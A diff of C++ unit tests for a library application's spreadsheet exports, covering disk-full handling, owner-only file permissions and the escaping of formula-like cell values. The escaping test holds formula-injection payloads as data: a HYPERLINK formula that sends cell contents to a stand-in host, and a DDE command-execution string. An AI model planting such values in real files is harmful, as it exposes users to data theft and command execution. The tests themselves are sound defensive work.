@@ -1,11 +1,15 @@
 // The two exports, byte for byte on a small fixture, and the messages that
 // tell where the file is.
 #include "ayuda.h"
+#include "platform/texto/cp1252.h"
 #include "shared/exportar.h"
 #include "support/app_temporal.h"
 #include "support/cuadros_prueba.h"
+#include "support/disco_pequeno.h"
+#include "platform/archivo/archivo.h"
 
 #include <QFile>
+#include <cerrno>
 #include <gtest/gtest.h>
 
 namespace {
@@ -185,4 +189,90 @@ TEST(Exportar, UnaCarpetaQueNoSePuedeCrearSeDiceEnElIdiomaDelUsuario) {
               f.app().TextoMensaje(669).arg(QDir::toNativeSeparators(ArchivoSocios())) + '\n' +
                   f.app().TextoParte(703, 1).arg(QDir::toNativeSeparators(CarpetaExportacion())));
   }
+}
+
+// A full disk gave "18 rows exported" over a file of 0 bytes. Whatever step of
+// the write fails, the old file stays and the message says the disk is full.
+TEST(Exportar, DiscoLlenoDabaFilasExportadasYUnArchivoVacio) {
+  struct SinFallo {
+    ~SinFallo() { archivo::fijarFalloPrueba({}); }
+  } limpio;
+  for (archivo::Paso paso :
+       {archivo::Paso::Abrir, archivo::Paso::Escribir, archivo::Paso::Sincronizar,
+        archivo::Paso::Cerrar, archivo::Paso::Comprobar, archivo::Paso::Renombrar}) {
+    SCOPED_TRACE(int(paso));
+    Fondo f(2);
+    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {8}, {}}), 1);
+    const QByteArray antes = leer(ArchivoDocumentos());
+    archivo::fijarFalloPrueba([&](archivo::Paso p, const QString &r) {
+      return p == paso && r == ArchivoDocumentos() ? ENOSPC : 0;
+    });
+    prueba::Cuadros cuadros;
+    EXPECT_EQ(ExportarLibrosYAvisar(f.app(), {}), 0);
+    archivo::fijarFalloPrueba({});
+    ASSERT_EQ(cuadros.vistos.size(), 1);
+    EXPECT_EQ(cuadros.vistos[0].texto,
+              f.app().TextoMensaje(1050).arg(QDir::toNativeSeparators(ArchivoDocumentos())));
+    EXPECT_EQ(leer(ArchivoDocumentos()), antes);
+    EXPECT_EQ(QDir(CarpetaExportacion()).entryList(QDir::Files | QDir::Hidden),
+              QStringList{"ExportarDocumentos.xls"});
+  }
+}
+
+TEST(Exportar, EnUnDiscoLlenoSeDiceYElArchivoAnteriorQueda) {
+  prueba::DiscoPequeno disco(256 * 1024);
+  if (!disco.montado())
+    GTEST_SKIP() << "no se puede montar un tmpfs aquí";
+  Fondo f;
+  const QByteArray casa = qgetenv("HOME");
+  qputenv("HOME", disco.ruta().toUtf8());
+  ASSERT_EQ(ExportarSociosExcel(f.app(), {}), 2);
+  const QByteArray antes = leer(ArchivoSocios());
+  disco.llenar();
+  prueba::Cuadros cuadros;
+  EXPECT_EQ(ExportarSociosYAvisar(f.app(), {}), 0);
+  EXPECT_EQ(leer(ArchivoSocios()), antes);
+  ASSERT_EQ(cuadros.vistos.size(), 1);
+  EXPECT_EQ(cuadros.vistos[0].texto,
+            f.app().TextoMensaje(1050).arg(QDir::toNativeSeparators(ArchivoSocios())));
+  qputenv("HOME", casa);
+}
+
+// Values went out verbatim: a title or a name that begins like a formula ran
+// when the file was opened in a spreadsheet.
+TEST(Exportar, UnaCeldaQueEmpiezaComoUnaFormulaSaleComoTexto) {
+  const struct {
+    const char *valor, *sale;
+  } casos[] = {
+      {"=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")", "'=HYPERLINK(\"http://x.test/?\"&A1,\"Ver\")"},
+      {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
+      {"-2+3", "'-2+3"},
+      {"@SUM(A1)", "'@SUM(A1)"},
+      {"-12", "-12"},
+      {"+3,5", "+3,5"},
+      {"Pérez = Pérez", "Pérez = Pérez"},
+  };
+  for (const auto &c : casos) {
+    SCOPED_TRACE(c.valor);
+    Fondo f;
+    f.app().conexion().Execute("UPDATE LIBROS SET TITU = ? WHERE NULI = 3", {QString::fromUtf8(c.valor)});
+    f.app().conexion().Execute("UPDATE SOCIOS SET APEL = ? WHERE NUSO = 3", {QString::fromUtf8(c.valor)});
+    ASSERT_EQ(ExportarLibrosExcel(f.app(), {"NULI = ?", {3}, {}}), 1);
+    ASSERT_EQ(ExportarSociosExcel(f.app(), {"NUSO = ?", {3}, {}}), 1);
+    const QByteArray sale = texto::aCp1252(QString::fromUtf8(c.sale));
+    EXPECT_EQ(leer(ArchivoDocumentos()).split('\n').value(1).split('\t').value(1), sale);
+    EXPECT_EQ(leer(ArchivoSocios()).split('\n').value(1).split('\t').value(1), sale);
+  }
+}
+
+// Members' addresses, phones and birth dates: readable by their owner only.
+TEST(Exportar, LosArchivosSonSoloDelPropietario) {
+  Fondo f;
+  ASSERT_EQ(ExportarSociosExcel(f.app(), {}), 2);
+  ASSERT_EQ(ExportarLibrosExcel(f.app(), {}), 3);
+  for (const QString &r : {ArchivoSocios(), ArchivoDocumentos()})
+    EXPECT_EQ(QFile::permissions(r) & (QFile::ReadGroup | QFile::ReadOther | QFile::WriteGroup |
+                                       QFile::WriteOther),
+              0)
+        << r.toStdString();
 }
